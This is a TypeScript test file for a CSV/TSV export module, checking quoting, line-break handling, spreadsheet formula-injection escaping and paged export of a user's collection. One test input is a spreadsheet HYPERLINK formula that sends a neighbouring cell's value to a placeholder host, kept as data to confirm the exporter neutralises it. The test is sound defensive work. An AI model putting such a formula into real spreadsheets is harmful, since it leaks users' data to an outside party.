import { describe, expect, it } from 'vitest';
import { openSqliteStore } from '../store/sqlite/sqlite-store.js';
import { seedItems } from '../testing/entries.js';
import { createAccount } from '../testing/http.js';
import { createCollectionExport, csvField, tsvField } from './export.js';

describe('export fields', () => {
  it.each([
    ['plain', 'plain'],
    ['a, b', '"a, b"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    ['cr\r', '"cr\r"'],
    ['☕ 🇫🇷', '☕ 🇫🇷'],
    ['', ''],
    ['=HYPERLINK("http://x?leak="&B2,"go")', `"'=HYPERLINK(""http://x?leak=""&B2,""go"")"`],
    ['+1 555', "'+1 555"],
    ['-5 °C', "'-5 °C"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tinset', "'\tinset"],
    ['a=b', 'a=b'],
  ])('CSV writes %j as %j', (text, field) => {
    expect(csvField(text)).toBe(field);
  });

  it.each([
    ['Quai\t3', 'Quai 3'],
    ['a\r\n\tb', 'a b'],
    ['one\u2028two', 'one two'],
    ['"quoted", kept', '"quoted", kept'],
    ['=1+1', "'=1+1"],
    ['\t=1+1', ' =1+1'],
  ])('TSV writes %j as %j', (text, field) => {
    expect(tsvField(text)).toBe(field);
  });
});

describe('export pages', () => {
  it('reads the collection a page at a time into the same file', async () => {
    const store = openSqliteStore(':memory:');
    const { userId } = await createAccount({ store, clock: { now: Date.now() } });
    await store.seedEntries(
      userId,
      seedItems(45, (i) => ({
        sourceText: `Texte ${i}`,
        translatedText: `Text ${i}`,
        confidence: 0.9,
        createdAt: new Date(i).toISOString(),
      })),
    );
    const read = async (pageSize: number) => {
      const chunks: string[] = [];
      for await (const chunk of createCollectionExport({ store, pageSize }).chunks(userId, 'csv'))
        chunks.push(chunk);
      return chunks;
    };
    const paged = await read(7);
    // 45 entries at 7 a page make six full pages and one of 3. The BOM and header travel with the
    // first page, so they add no eighth chunk.
    expect(paged).toHaveLength(7);
    expect(paged.join('')).toBe((await read(500)).join(''));
    await store.close();
  });
});
